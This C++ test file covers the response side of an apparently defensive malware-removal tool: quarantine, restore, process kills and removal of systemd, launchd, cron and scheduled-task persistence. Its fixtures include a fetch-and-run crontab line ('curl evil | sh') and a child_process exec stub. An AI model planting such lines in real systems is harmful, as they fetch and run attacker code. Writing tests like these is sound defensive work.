  // A refused file action leaves no history entry, whereas a failed kill is recorded with "ok" set
  // to false.
  EXPECT_TRUE(p->Entries().empty());
  EXPECT_THAT(runner_->CallLines(), IsEmpty());  // the unit was left running as well

  // Quarantining a link inside the root removes the link itself, never its target.
  auto link = Crit("disguised_payload", Join({root_, "to-inside.js"}), {.Quarantine = true});
  ASSERT_TRUE(p->Quarantine(*link));
  EXPECT_FALSE(fs::Exists(Join({root_, "to-inside.js"})));
  EXPECT_EQ(Read(inside), victim);

  // Without roots only the link rule holds.
  auto free = Make();
  // An empty list lifts the folder limit instead of refusing every path, so the file refused above
  // is now stripped.
  free->Roots.clear();
  auto f = Crit("config_injection", outside, {.Cleanable = true});
  EXPECT_TRUE(free->Clean(*f));
  EXPECT_EQ(Read(outside), kGood);
}

TEST_F(ProtectTest, FolderQuarantineAndDeleteRecordWhatTheyDid) {
  Put("rat/bin/tool", "t");
  // A link leading out of the folder must be kept as a link. Following it would copy the target's
  // content into the quarantine, or touch the target when the folder is removed.
  ASSERT_EQ(::symlink("/etc/passwd", Join({root_, "rat", "pw"}).c_str()), 0);
  auto p = Make();
  auto rat = Crit("rat_footprint", Join({root_, "rat"}), {.Quarantine = true});
  ASSERT_EQ(p->Respond({rat}, false, true, {}).size(), 1u);
  EXPECT_FALSE(fs::Exists(Join({root_, "rat"})));
  EXPECT_TRUE(fs::Exists("/etc/passwd"));
  const std::string copy = rat->Action.substr(std::string("quarantined to ").size());
  EXPECT_EQ(Read(Join({copy, "bin", "tool"})), "t");
  EXPECT_EQ(fs::ReadLink(Join({copy, "pw"})).value_or(""), "/etc/passwd");
  // The lookup goes by the original path, not by the path of the copy.
  ASSERT_TRUE(p->Restore(Join({root_, "rat"})));
  EXPECT_EQ(fs::ReadLink(Join({root_, "rat", "pw"})).value_or(""), "/etc/passwd");

  const std::string doomed = Put("doomed.js", "bad");
  // Computed beforehand, because after the delete there is no file and no copy left to hash.
  const std::string digest = helpers::SHA256(doomed);
  auto d = Crit("disguised_payload", doomed, {.Quarantine = true});
  FakeAsker yes{"delete permanently"};
  ASSERT_EQ(p->Respond({d}, false, false, yes.fn()).size(), 1u);
  // The question offers quarantine even though the answer asks for more; the permanent delete is a
  // different answer to the same label.
  EXPECT_THAT(yes.labels, ElementsAre("Quarantine the file"));
  EXPECT_FALSE(fs::Exists(doomed));
  auto e = p->Entries().back();
  EXPECT_EQ(e.Type, "delete");
  EXPECT_EQ(e.SHA256, digest);
  EXPECT_EQ(e.Copy, "");
  EXPECT_FALSE(p->Restore(doomed));  // a confirmed delete keeps no copy
}

// A remote-access tool's folder with entries that hold no data (an IPC FIFO, a Unix socket) and
// an agent with a second name is quarantined whole by one run, without opening the FIFO or the
// socket; a restore gives back the FIFO with its mode and the second name as a link to the same
// file, and says the socket is not made again (its program makes it anew).
TEST_F(ProtectTest, AFolderWithFifosSocketsAndHardLinksIsQuarantinedWholeAndRestored) {
  // The add function puts one special entry beside agent.js, restored checks it after the round
  // trip, and not_copied lists how each note on an entry left out must begin. An empty list means
  // that everything came back.
  struct Case {
    const char* name;
    std::function<void(const std::string& dir)> add;
    std::function<void(const std::string& dir)> restored;
    std::vector<std::string> not_copied;
  };
  const std::string agent = "require('child_process').exec(payload);\n";
  const Case cases[] = {
      {"a FIFO",
       [](const std::string& dir) {
         ASSERT_EQ(::mkfifo(Join({dir, "ipc"}).c_str(), 0640), 0);
         // The mode given to mkfifo is reduced by the umask, so it is set again to get exactly
         // 0640 for the comparison after the restore.
         ASSERT_EQ(::chmod(Join({dir, "ipc"}).c_str(), 0640), 0);
       },
       [](const std::string& dir) {
         struct stat st {};
         ASSERT_EQ(::lstat(Join({dir, "ipc"}).c_str(), &st), 0);
         EXPECT_TRUE(S_ISFIFO(st.st_mode));
         EXPECT_EQ(st.st_mode & 07777, 0640u);
       },
       {}},
      {"a socket",
       [](const std::string& dir) {
         const std::string at = Join({dir, "agent.sock"});
         int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
         ASSERT_GE(fd, 0);
         sockaddr_un addr{};
         addr.sun_family = AF_UNIX;
         // The address structure holds a short fixed array, and the path must fit with its
         // terminating null. A long temporary folder name fails here instead of overrunning the
         // array in the copy below.
         ASSERT_LT(at.size(), sizeof addr.sun_path);
         std::memcpy(addr.sun_path, at.c_str(), at.size() + 1);
         // Binding is what creates the entry in the folder. Closing the descriptor does not remove
         // it, so the response meets a socket that nobody listens on.
         EXPECT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
         ::close(fd);
       },
       [](const std::string& dir) {
         EXPECT_FALSE(fs::Exists(Join({dir, "agent.sock"})));
       },
       {"agent.sock (socket, mode "}},
      {"a device (made only as root)",
       [](const std::string& dir) {
         ASSERT_EQ(::mknod(Join({dir, "null"}).c_str(), S_IFCHR | 0600, ::makedev(1, 3)), 0);
       },
       [](const std::string& dir) {
         EXPECT_FALSE(fs::Exists(Join({dir, "null"})));
       },
       {"null (character device, mode 0600)"}},
      {"a second name of the agent",
       [](const std::string& dir) {
         ASSERT_EQ(::link(Join({dir, "agent.js"}).c_str(), Join({dir, "agent-copy.js"}).c_str()),
                   0);
       },
       [&agent](const std::string& dir) {
         struct stat a {
         }, b{};
         ASSERT_EQ(::lstat(Join({dir, "agent.js"}).c_str(), &a), 0);
         ASSERT_EQ(::lstat(Join({dir, "agent-copy.js"}).c_str(), &b), 0);
         // An equal inode number and a link count of 2 prove one file with two names; two separate
         // copies with the same content would pass the content check alone.
         EXPECT_EQ(a.st_ino, b.st_ino);
         EXPECT_EQ(a.st_nlink, 2u);
         EXPECT_EQ(Read(Join({dir, "agent-copy.js"})), agent);
       },
       {}},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // Creating a device node needs privileges, so this case is passed over for an ordinary user
    // and the others still run.
    if (std::string_view(c.name).starts_with("a device") && ::geteuid() != 0) continue;
    const std::string dir = Join({root_, "link" + std::to_string(n++)});
    Put(Join({base::filepath::Base(dir), "agent.js"}), agent, 0755);
    // An ASSERT inside the lambda returns from the lambda alone. This wrapper ends the test when
    // the setup failed, so the response is not judged on a half-built folder.
    ASSERT_NO_FATAL_FAILURE(c.add(dir));
    auto p = Make();
    auto rat = Crit("rat_footprint", dir, {.Quarantine = true});
    if (p->Respond({rat}, false, true, {}).size() != 1u) {
      // Reports the failure and goes on, so one kind of entry that is refused does not hide the
      // results of the rest.
      ADD_FAILURE() << "not quarantined: " << rat->Action;
      continue;
    }
    EXPECT_THAT(rat->Action, StartsWith("quarantined to "));
    EXPECT_FALSE(fs::Exists(dir));
    const Entry e = p->Entries().back();
    EXPECT_EQ(e.Type, "quarantine");
    EXPECT_FALSE(e.Partial);
    ASSERT_EQ(e.NotCopied.size(), c.not_copied.size());
    for (size_t i = 0; i < c.not_copied.size(); ++i) {
      EXPECT_THAT(e.NotCopied[i], StartsWith(c.not_copied[i]));
    }

    const Restored r = p->Restore(dir);
    ASSERT_TRUE(r) << r.status.error().message;
    // The notes written at quarantine time are what the restore gives back as not made again, so
    // both lists must agree entry by entry.
    EXPECT_EQ(r.not_made, e.NotCopied);
    EXPECT_EQ(Read(Join({dir, "agent.js"})), agent);
    c.restored(dir);
  }
}

TEST_F(ProtectTest, AFaultInOneFindingDoesNotStopTheOthers) {
  const std::string a = Put("a.js", std::string(kGood) + std::string(kPayload));
  const std::string b = Put("b.js", "whole");
  auto p = Make();
  p->I = nullptr;  // the strip cannot run
  auto fa = Crit("config_injection", a, {.Cleanable = true});
  auto fb = Crit("disguised_payload", b, {.Quarantine = true});
  // The order matters: a null entry and the failing finding come before the good one, so fb is
  // reached only if the loop survives both.
  auto acted = p->Respond({nullptr, fa, fb}, false, true, {});
  EXPECT_EQ(fa->Action, "response failed: no indicator database");
  EXPECT_THAT(acted, ElementsAre(fb));
  // Called directly, the strip says so as a value: nothing is thrown past the package.
  auto direct = Crit("config_injection", a, {.Cleanable = true});
  // Starts as true, so the check below fails if Clean threw before giving a result.
  bool cleaned = true;
  EXPECT_NO_THROW(cleaned = p->Clean(*direct));
  EXPECT_FALSE(cleaned);
  EXPECT_EQ(direct->Action, "response failed: no indicator database");
  EXPECT_EQ(Read(a), std::string(kGood) + std::string(kPayload));
}

// A file that is gone when the response comes (removed during the question, or by another
// response meanwhile) is reported as gone with nothing left to do: handled, not failed, and never
// as if no response had been tried. One still there is acted on as usual.
TEST_F(ProtectTest, AFileGoneBeforeTheResponseHasNothingLeftToDo) {
  struct Case {
    const char* name;
    findings::Meta meta;
    const char* answer;  // nullptr: no asker (--fix)
    bool dry;
  };
  const Case cases[] = {
      {"quarantine", {.Quarantine = true}, nullptr, false},
      {"strip", {.Cleanable = true}, nullptr, false},
      {"line removal", {.Cleanable = true, .StripLines = {"x.js"}}, nullptr, false},
      {"asked, then removed", {.Quarantine = true}, "delete", false},
      {"asked for a delete", {.Quarantine = true}, "delete permanently", false},
      {"no answer, acted on", {.Cleanable = true}, "timeout", false},
      {"dry run", {.Quarantine = true}, nullptr, true},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = Put("gone" + std::to_string(n++) + "/a.js", "whole");
    // The file is removed after the finding exists and before any action, either by the test
    // itself or inside the question. That makes the response look at the disk again after the
    // answer, not just before asking.
    auto p = Make(c.dry);
    auto f = Crit("config_injection", path, c.meta);
    Asker ask;
    if (c.answer != nullptr) {
      ask = [&](const Finding&, std::string_view) {
        EXPECT_TRUE(fs::Remove(path));  // removed while the question is on screen
        return prompt::Verdict(c.answer);
      };
    } else {
      ASSERT_TRUE(fs::Remove(path));  // removed between the scan and the response
    }
    EXPECT_THAT(p->Respond({f}, false, true, ask), IsEmpty());
    EXPECT_EQ(f->Action, findings::kGoneBeforeResponse);
    EXPECT_TRUE(findings::Handled(*f));
    EXPECT_THAT(findings::WhyAction(*f), StartsWith("Nothing left to do: "));
    // Nothing was done, so nothing is recorded, and that holds for the dry run too.
    EXPECT_THAT(HistoryLines(), IsEmpty());
  }
}

// --- kill ---

// A real child process running `sleep <arg>`, reaped on destruction.
class Sleeper {
 public:
  explicit Sleeper(const char* arg) {
    char sleep[] = "sleep";
    std::string a = arg;
    // The argument array needs writable pointers, so the texts live in local buffers. They have to
    // last just until the spawn returns, since the child has its own memory.
    char* argv[] = {sleep, a.data(), nullptr};
    EXPECT_EQ(::posix_spawnp(&pid_, "sleep", nullptr, nullptr, argv, environ), 0);
    // Wait until the child has exec'd, so its command line is the sleep's.
    for (int i = 0; i < 200; ++i) {
      // Until the exec the child may still show this test program's command line, and the kill
      // compares command lines. The loop waits at most 200 times 10 ms, about two seconds.
      auto cmd = fs::ReadFile("/proc/" + std::to_string(pid_) + "/cmdline");
      if (cmd && cmd->starts_with("sleep")) break;
      std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
  }
  ~Sleeper() {
    // Once a child has been waited for, its PID may be given to another process, so a second
    // signal could hit a stranger. The flag keeps the destructor from sending one.
    if (!reaped_) {
      ::kill(pid_, SIGKILL);
      ::waitpid(pid_, nullptr, 0);
    }
  }
  pid_t pid() const { return pid_; }
  // The signal that ended it, waiting up to two seconds; 0 while it still runs.
  int EndedBy() {
    for (int i = 0; i < 200; ++i) {
      int status = 0;
      if (::waitpid(pid_, &status, WNOHANG) == pid_) {
        reaped_ = true;
        // A child that exits by itself gives -1, which keeps a finished sleep apart from one ended
        // by a signal and from 0, still running.
        return WIFSIGNALED(status) ? WTERMSIG(status) : -1;
      }
      std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    return 0;
  }
  bool Running() {
    int status = 0;
    // With WNOHANG, waitpid gives 0 as long as the child has not ended.
    return ::waitpid(pid_, &status, WNOHANG) == 0;
  }
  // Ends it with SIGTERM and gives the signal it died of: SIGKILL when something killed it
  // before (a kill already sent ends it first), SIGTERM when nothing did.
  int Terminate() {
    ::kill(pid_, SIGTERM);
    int status = 0;
    if (::waitpid(pid_, &status, 0) != pid_) return 0;
    reaped_ = true;
    return WIFSIGNALED(status) ? WTERMSIG(status) : -1;
  }

 private:
  pid_t pid_ = 0;
  bool reaped_ = false;
};

TEST_F(ProtectTest, KillRechecksTheCommandLineOfARealProcess) {
  // Without the fake host the signals are real, so the PIDs used below must belong to children of
  // this test.
  info_.host = nullptr;  // the real process table
  info_.root.clear();
  auto p = Make();

  Sleeper marked("300");
  // The Cmd has to equal the live command line, "sleep 300", for the kill to go ahead. The second
  // child runs "sleep 301" while its finding claims "node x.js", so that one is spared.
  auto f = Crit("malicious_process", "",
                {.PID = marked.pid(), .Kill = true, .Cmd = "sleep 300", .Evidence = {"m"}});
  ASSERT_EQ(p->Respond({f}, true, false, {}).size(), 1u);
  EXPECT_EQ(f->Action, fmt::format("killed PID {}", marked.pid()));
  EXPECT_EQ(marked.EndedBy(), SIGKILL);

  // The PID now runs something else (a reused PID): it is not killed, and the failure is
  // recorded with "ok": false.
  Sleeper other("301");
  auto g = Crit("malicious_process", "", {.PID = other.pid(), .Kill = true, .Cmd = "node x.js"});
  // The failed kill is not in the acted list, but the history still gets a line for it, which
  // makes two lines in all.
  EXPECT_THAT(p->Respond({g}, true, false, {}), IsEmpty());
  EXPECT_EQ(g->Action, fmt::format("kill PID {} failed (permission?)", other.pid()));
  EXPECT_TRUE(other.Running());
  EXPECT_EQ(other.Terminate(), SIGTERM) << "the reused PID was killed";

  auto lines = HistoryLines();
  ASSERT_EQ(lines.size(), 2u);
  // Comparing the full text fixes the order of the keys and shows that empty fields are left out.
  // The time and the reason are taken from the line itself, so this check leaves both values open.
  EXPECT_EQ(base::json::Marshal(lines[0]),
            fmt::format(R"({{"ts":{},"type":"kill","title":"finding",)"
                        R"("threat":"Behavior:Node/PolinRider.Payload","evidence":["m"],)"
                        R"("pid":{},"cmd":"sleep 300","ok":true,"reason":{}}})",
                        base::json::Marshal(lines[0]["ts"]), marked.pid(),
                        base::json::Marshal(lines[0]["reason"])));
  EXPECT_EQ(lines[1]["ok"], false);
  EXPECT_FALSE(lines[1].contains("original"));
}

// --- persistence ---

TEST_F(ProtectTest, SystemdAndLaunchdPersistence) {
  // An empty argument list answers any call of the tool, so disabling the unit and reloading both
  // succeed.
  runner_->On("systemctl", {}, FakeRunner::Ok());
  runner_->On("launchctl", {}, FakeRunner::Ok());
  const std::string unit = Put(".config/systemd/user/-evil.service", "[Service]\n");
  auto f = Crit("persistence_systemd", unit, {.Quarantine = true, .SystemdUnit = "-evil.service"});
  auto p = Make();
  ASSERT_EQ(p->Respond({f}, false, true, {}).size(), 1u);
  // The unit name never reads as an option.
  EXPECT_THAT(runner_->CallLines(), ElementsAre("systemctl --user disable --now -- -evil.service",
                                                "systemctl --user daemon-reload"));
  EXPECT_THAT(f->Action, StartsWith("quarantined to "));
  EXPECT_FALSE(fs::Exists(unit));

  runner_->Clear();
  const std::string unit2 = Put("u2.service", "x");
  auto dry = Make(true);
  // Carries no Quarantine flag: the persistence category is enough for the response to act. In a
  // dry run it counts as acted without a command being run or the file being moved.
  auto g = Crit("persistence_systemd", unit2, {.SystemdUnit = "u2.service"});
  ASSERT_EQ(dry->Respond({g}, false, true, {}).size(), 1u);
  EXPECT_THAT(runner_->CallLines(), IsEmpty());
  EXPECT_TRUE(fs::Exists(unit2));

  // launchd only on darwin; on linux a plist finding falls through to nothing.
  const std::string plist = Put("Library/LaunchAgents/com.evil.plist", "<plist/>");
  auto h = Crit("persistence_launchd", plist, {.LaunchdPlist = plist});
  EXPECT_FALSE(p->RemovePersistence(*h));
  EXPECT_THAT(runner_->CallLines(), IsEmpty());
  // The same finding is used again with the platform changed before a new protector is made, so
  // the platform alone explains the different result.
  info_.OS = "darwin";
  auto mac = Make();
  ASSERT_TRUE(mac->RemovePersistence(*h));
  EXPECT_THAT(runner_->CallLines(), ElementsAre("launchctl bootout gui/501 " + plist));
  EXPECT_FALSE(fs::Exists(plist));
}

// A unit or agent that could not be stopped is still running from memory: its file is
// quarantined all the same (it starts no more), but the finding says it may still be active and
// does not count as handled. An agent that was not loaded at all is no failure.
TEST_F(ProtectTest, PersistenceThatCouldNotBeStoppedIsNotHandled) {
  // The exit codes separate two outcomes for launchctl: 5 means the stop failed and the agent may
  // go on, while 3, "No such process", means there was nothing to stop and the finding counts as
  // handled.
  const struct {
    const char* os;
    const char* tool;
    base::exec::Output answer;
    const char* still;  // the end of the action text; null: handled
  } cases[] = {
      {"linux", "systemctl", FakeRunner::Exit(1, "", "Failed to connect to bus\n"),
       "; unit evil.service may still be active: systemctl --user disable --now failed (rc=1): "
       "Failed to connect to bus"},
      {"darwin", "launchctl", FakeRunner::Exit(5, "", "Boot-out failed: 5: Input/output error"),
       "; agent <plist> may still be active: launchctl bootout failed (rc=5): Boot-out failed: 5: "
       "Input/output error"},
      {"darwin", "launchctl", FakeRunner::Exit(3, "", "Boot-out failed: 3: No such process"),
       nullptr},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.tool) + " " + std::to_string(c.answer.code));
    runner_->Clear();
    runner_->On(c.tool, {}, c.answer);
    // A rule for these exact arguments, beside the general one above. The reload succeeds, so the
    // failure in the text can come only from the disable call.
    runner_->On(c.tool, {"--user", "daemon-reload"}, FakeRunner::Ok());
    info_.OS = c.os;
    const std::string file = Put("Library/LaunchAgents/evil.plist", "<plist/>");
    auto f =
        Crit(std::string(c.os) == "linux" ? "persistence_systemd" : "persistence_launchd", file,
             {.Quarantine = true,
              .SystemdUnit = std::string(c.os) == "linux" ? "evil.service" : "",
              .LaunchdPlist = std::string(c.os) == "linux" ? "" : file});
    auto p = Make();
    const auto acted = p->Respond({f}, false, true, {});
    EXPECT_FALSE(fs::Exists(file));  // quarantined either way
    EXPECT_THAT(f->Action, StartsWith("quarantined to "));
    if (c.still == nullptr) {
      EXPECT_EQ(acted.size(), 1u);
      EXPECT_THAT(f->Action, Not(HasSubstr("still active")));
      continue;
    }
    std::string still = c.still;
    // The path of the agent file is known only at run time, so the seven characters of the
    // placeholder are replaced by it before comparing.
    if (auto at = still.find("<plist>"); at != std::string::npos) still.replace(at, 7, file);
    // Moving the file away is not enough to count as acted on: the quarantine text comes first and
    // the warning is appended to it.
    EXPECT_TRUE(acted.empty());
    EXPECT_THAT(f->Action, EndsWith(still));
  }
}

TEST_F(ProtectTest, ScheduledTaskRemovalChecksTheExitCode) {
  info_.OS = "windows";
  auto p = Make();
  runner_->On("schtasks", {}, FakeRunner::Exit(1, "", "ERROR: Access is denied.\r\n"));
  auto f = Crit("persistence_schtask", "", {.Schtask = "\\Evil"});
  EXPECT_FALSE(p->RemovePersistence(*f));
  // The tool's message ends in CR and LF, and both are trimmed before it goes into the action
  // text.
  EXPECT_EQ(f->Action, "deleting scheduled task \\Evil failed (rc=1): ERROR: Access is denied.");
  EXPECT_TRUE(p->Entries().empty());

  runner_->On("schtasks", {}, FakeRunner::Ok());
  ASSERT_TRUE(p->RemovePersistence(*f));
  EXPECT_EQ(f->Action, "deleted scheduled task \\Evil");
  EXPECT_EQ(runner_->CallLines().back(), "schtasks /Delete /TN \\Evil /F");
  auto e = p->Entries().back();
  EXPECT_EQ(e.Type, "schtask");
  EXPECT_EQ(e.Name, "\\Evil");
  EXPECT_EQ(e.Original, "");

  // Scheduled tasks carry no path, so Respond never reaches them.
  runner_->Clear();
  EXPECT_THAT(p->Respond({f}, true, true, {}), IsEmpty());
  EXPECT_THAT(runner_->CallLines(), IsEmpty());
}

// The removal reads the table, writes a backup of it and then feeds back the table without the
// line. The order is the point: a failed read or a failed backup must stop it before anything is
// written.
TEST_F(ProtectTest, CrontabLineRemoval) {
  const std::string table = "MAILTO=x\n*/5 * * * * curl evil | sh\n0 1 * * * backup\n";
  std::string fed;
  runner_->On("crontab", {"-l"}, FakeRunner::Ok(table));
  // Keeps what the command receives on its input, so the test sees the exact table that would be
  // installed.
  runner_->On("crontab", {"-"}, [&](const base::exec::Command& c) {
    fed = c.input.value_or("<none>");
    return FakeRunner::Ok();
  });
  // The blanks around the line are deliberate: matching ignores them, while the history entry
  // keeps the text as the finding had it.
  auto f = Crit("persistence_cron", "", {.CronLine = "  */5 * * * * curl evil | sh "});

  auto dry = Make(true);
  ASSERT_TRUE(dry->RemovePersistence(*f));
  EXPECT_THAT(runner_->CallLines(), ElementsAre("crontab -l"));  // read, never written
  EXPECT_EQ(fed, "");

  runner_->Clear();
  auto p = Make();
  ASSERT_TRUE(p->RemovePersistence(*f));
  EXPECT_EQ(f->Action, "removed crontab line (backup in quarantine)");
  EXPECT_THAT(runner_->CallLines(), ElementsAre("crontab -l", "crontab -"));
  EXPECT_EQ(fed, "MAILTO=x\n0 1 * * * backup\n");
  std::string backup;
  for (const auto& [rel, what] : Snapshot(p->QDir)) {
    if (rel.ends_with("/crontab.bak")) backup = what;
  }
  // The mode is printed in decimal here, and 384 is 0600 in octal: the backup can be read by its
  // owner only. It holds the full table, including the line that was taken out.
  EXPECT_EQ(backup, "file 384 " + table);
  auto e = p->Entries().back();
  EXPECT_EQ(e.Type, "cron");
  EXPECT_EQ(e.Line, f->Meta.CronLine);
  EXPECT_FALSE(e.DryRun);

  // The line stays when its backup cannot be written: the crontab is never fed.
  {
    auto g = Crit("persistence_cron", "", {.CronLine = "*/5 * * * * curl evil | sh"});
    runner_->Clear();
    runner_->On("crontab", {"-l"}, FakeRunner::Ok(table));
    ASSERT_TRUE(fs::RemoveAll(p->QDir));
    // A plain file where the quarantine folder belongs makes the backup fail. The folder is put
    // back afterwards because the cases below use the same protector.
    ASSERT_TRUE(fs::WriteFile(p->QDir, "not a folder"));
    EXPECT_FALSE(p->RemovePersistence(*g));
    EXPECT_THAT(g->Action, StartsWith("crontab not changed: its backup could not be written: "));
    EXPECT_THAT(runner_->CallLines(), ElementsAre("crontab -l"));
    ASSERT_TRUE(fs::Remove(p->QDir));
    ASSERT_TRUE(fs::MkdirAll(p->QDir));
  }

  // The first two cases share one message and differ in the exit code: rc=1 is a failed read, and
  // rc=0 a table that was read but no longer holds the line. Neither may lead to a rewrite.
  struct {
    const char* name;
    base::exec::Output list;
    base::exec::Output write;
    const char* action;
  } failures[] = {
      {"unreadable", FakeRunner::Exit(1, "", "no crontab"), FakeRunner::Ok(),
       "crontab could not be read safely; edit it by hand (rc=1)"},
      {"line gone", FakeRunner::Ok("0 1 * * * backup\n"), FakeRunner::Ok(),
       "crontab could not be read safely; edit it by hand (rc=0)"},
      {"rewrite fails", FakeRunner::Ok(table), FakeRunner::Exit(1, "", "  crontab: denied\n"),
       "crontab rewrite failed: crontab: denied"},
  };
  for (const auto& c : failures) {
    SCOPED_TRACE(c.name);
    runner_->On("crontab", {"-l"}, c.list);
    runner_->On("crontab", {"-"}, c.write);
    auto g = Crit("persistence_cron", "", {.CronLine = "*/5 * * * * curl evil | sh"});
    EXPECT_FALSE(p->RemovePersistence(*g));
    EXPECT_EQ(g->Action, c.action);
  }
}

// --- dry run over everything ---

TEST_F(ProtectTest, DryRunChangesNothingButItsMarkedHistory) {
  runner_->On("systemctl", {}, FakeRunner::Ok());
  const std::string strip = Put("a/next.config.js", std::string(kGood) + std::string(kPayload));
  const std::string whole = Put("a/font.woff2", "SIGALPHA");
  const std::string ignore = Put(".gitignore", "x\nevil\n");
  const std::string unit = Put("evil.service", "[Unit]\n");
  const std::string doomed = Put("doomed.js", "SIGALPHA");
  Put("rat/cfg", "c");
  const auto before = Snapshot(root_);
  auto p = Make(true);
  findings::Findings list = {
      Crit("config_injection", strip, {.Cleanable = true}),
      Crit("fake_font_loader", whole, {.Quarantine = true}),
      Crit("gitignore_tampering", ignore, {.Cleanable = true, .StripLines = {"evil"}}),
      Crit("persistence_systemd", unit, {.Quarantine = true, .SystemdUnit = "evil.service"}),
      Crit("rat_footprint", Join({root_, "rat"}), {.Quarantine = true}),
  };
  EXPECT_EQ(p->Respond(list, true, true, {}).size(), 5u);
  auto del = Crit("disguised_payload", doomed, {.Quarantine = true});
  FakeAsker yes{"delete permanently"};
  EXPECT_EQ(p->Respond({del}, true, false, yes.fn()).size(), 1u);
  auto kept = Crit("disguised_payload", doomed, {.Quarantine = true});
  FakeAsker keep{"keep"};
  p->Respond({kept}, true, false, keep.fn());
  for (const auto& f : list) EXPECT_THAT(f->Action, StartsWith("would have: ")) << f->Path;

  EXPECT_EQ(Snapshot(root_), before);
  EXPECT_THAT(runner_->CallLines(), IsEmpty());
  // The index is the only file allowed in the data folder: no copies, and no decisions file from
  // the "keep" answer.
  EXPECT_THAT(Snapshot(data_.path()),
              ::testing::ElementsAre(::testing::Key("quarantine"),
                                     ::testing::Key("quarantine/index.jsonl")));
  auto lines = HistoryLines();
  // Five findings of the list and the permanent delete make six; the "keep" answer adds no line.
  ASSERT_EQ(lines.size(), 6u);
  for (const auto& l : lines) {
    EXPECT_EQ(l["dry_run"], true);
    // The entry names the path a real run would have used for the copy, so a reader of the history
    // must look at dry_run before expecting a file there.
    if (l.contains("copy")) {
      EXPECT_FALSE(fs::Exists(l["copy"].get<std::string>()));
    }
  }
}

}  // namespace
}  // namespace rookhollow::protect
